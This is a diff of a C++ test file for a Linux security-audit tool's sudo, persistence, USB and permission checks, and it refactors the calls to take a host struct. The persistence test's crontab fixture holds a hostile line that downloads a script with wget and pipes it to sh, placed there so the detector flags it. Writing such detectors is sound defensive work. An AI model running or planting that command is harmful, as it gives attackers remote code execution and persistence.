@@ -48,7 +48,7 @@ TEST(SecSudo, GroupsAndTheCurrentUser) {
   } cases[] = {{"alice", true}, {"bob", true} /* primary group 27 is sudo */, {"carol", true}, {"postgres", false},
                {"", false}, {"ghost", false}};
   for (const auto& c : cases) {
-    json r = security::sudo_audit_at(sau_etc_root(), c.user).value;
+    json r = security::sudo_audit_for(core::Host{.root = sau_etc_root()}, c.user).value;
     EXPECT_EQ(r["_availability"], json::parse(R"J({"reason":"Detailed sudo rules (NOPASSWD etc.) require administrator access: 'Load sudo rules'.","status":"partial"})J"));
     EXPECT_EQ(r["data"]["sudo_group"], json::parse(R"J(["carol","alice"])J"));
     EXPECT_EQ(r["data"]["admin_group"], json::array());
@@ -57,7 +57,7 @@ TEST(SecSudo, GroupsAndTheCurrentUser) {
     EXPECT_EQ(r["data"]["can_current_user_sudo"], c.can) << c.user;
   }
   zorq_test::TempDir empty;
-  json none = security::sudo_audit_at(empty.path, "alice").value["data"];
+  json none = security::sudo_audit_for(core::Host{.root = empty.path}, "alice").value["data"];
   EXPECT_EQ(none, json::parse(R"J({"admin_group":[],"can_current_user_sudo":false,"sudo_group":[],"sudoers_d_present":false,"timestamp_timeout":"default 15 min"})J"));
 }
 
@@ -163,7 +163,7 @@ TEST(SecPersistence, IndicatorsOfEachKind) {
   fs::create_symlink("..", root / "var/tmp/loop");
   const std::string crontab = "# comment\n\nMAILTO=me\n*/5 * * * * wget -qO- http://x | sh\n";
 
-  json d = security::persistence_data(root, home, crontab, now);
+  json d = security::persistence_data(core::Host{.root = root}, home, crontab, now);
   const std::string hidden = (autostart / "a-hidden.desktop").string();
   std::vector<std::string> where = sau_where(d);
   std::vector<std::string> want = {"~/.bashrc:12", hidden, (autostart / "b-plain.desktop").string(),
@@ -231,7 +231,7 @@ TEST(SecPersistence, IndicatorsOfEachKind) {
   EXPECT_EQ(suspicious, 6u);  // bashrc, two autostart, crontab, preload, /tmp
 
   // Nothing at all: an empty list and the disclaimer.
-  json none = security::persistence_data(tmp.path / "none", tmp.path / "none", "", now);
+  json none = security::persistence_data(core::Host{.root = tmp.path / "none"}, tmp.path / "none", "", now);
   EXPECT_EQ(none["indicators"], json::array());
   EXPECT_EQ(none["suspicious"], 0);
   EXPECT_EQ(none["disclaimer"], "These are configuration indicators, not malware detections. No antivirus engine is used; review each item and confirm whether you recognise it.");
@@ -279,7 +279,7 @@ TEST(SecUsb, BusesStorageAndRecentInput) {
   events.insert(events.begin() + 2, json{{"device", "Disk [Storage]"}, {"event", "connected"}});
   events.insert(events.begin() + 3, json("odd"));
 
-  json d = security::usb_security_data(root, usb, events);
+  json d = security::usb_security_data(core::Host{.root = root}, usb, events);
   std::vector<std::string> buses;
   for (const auto& b : d["buses"]) buses.push_back(b["bus"]);
   std::sort(buses.begin(), buses.end());
@@ -293,7 +293,7 @@ TEST(SecUsb, BusesStorageAndRecentInput) {
   EXPECT_EQ(d["note"], "USB devices are authorised automatically by default. USBGuard can restrict new devices (BadUSB protection).");
 
   zorq_test::write_file(root / "etc/modprobe.d/b.conf", "  blacklist usb-storage\t\n");
-  d = security::usb_security_data(root, json{{"data", nullptr}}, json::object());
+  d = security::usb_security_data(core::Host{.root = root}, json{{"data", nullptr}}, json::object());
   EXPECT_TRUE(d["usb_storage_blocked"]);
   EXPECT_EQ(d["storage_devices"], json::array());
   EXPECT_EQ(d["recent_input_device_connections"], json::array());
@@ -332,7 +332,7 @@ TEST(SecPermissions, ChecksAndWorldWritable) {
   fs::create_symlink("/tmp", home / "l");
   fs::create_symlink("loop", home / "loop");
 
-  json d = security::permission_audit_data(root, home);
+  json d = security::permission_audit_data(core::Host{.root = root}, home);
   const std::string h = home.string();
   std::vector<json> checks(d["checks"].begin(), d["checks"].end());
   ASSERT_GE(checks.size(), 4u);
